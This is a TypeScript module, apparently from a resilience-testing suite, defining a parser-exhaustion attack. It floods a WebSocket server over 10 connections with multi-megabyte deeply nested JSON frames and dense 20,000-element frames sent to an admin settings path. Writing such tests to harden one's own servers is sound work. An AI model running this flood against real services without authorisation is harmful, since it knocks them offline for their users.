import { AttackSocket } from '../attack-socket';
import { lanes, stopped, type Attack } from '../attack';

export const parserHoldingFrames: Attack = {
  title: 'frames that would hold the parser: 3.7 MiB of nested lists and 20,000-value frames, 10 connections',
  spread: 'one address',
  async run({ url, ready }) {
    const deep = `[${Array.from({ length: 90_000 }, () => `${'['.repeat(19)}0${']'.repeat(19)}`).join(',')}]`;
    const dense = `[${Array.from({ length: 20_000 }, () => '[[0]]').join(',')}]`;
    const frameOf = (media: string) => `{"op":"update","path":"AdminSettings/GeneralSettings","fields":{"media":${media}},"id":0}`;
    const frames = [frameOf(deep), frameOf(dense)];
    const attackers = await lanes(10, () => AttackSocket.connect(url));
    let sent = 0;
    const until = ready();
    await Promise.all(attackers.map(async (attacker) => {
      while (!stopped(until)) await attacker.request(frames[sent++ % 2]);
    }));
    return { summary: `${sent} frames, the largest ${(Buffer.byteLength(frames[0]) / 1024 / 1024).toFixed(1)} MiB` };
  },
};
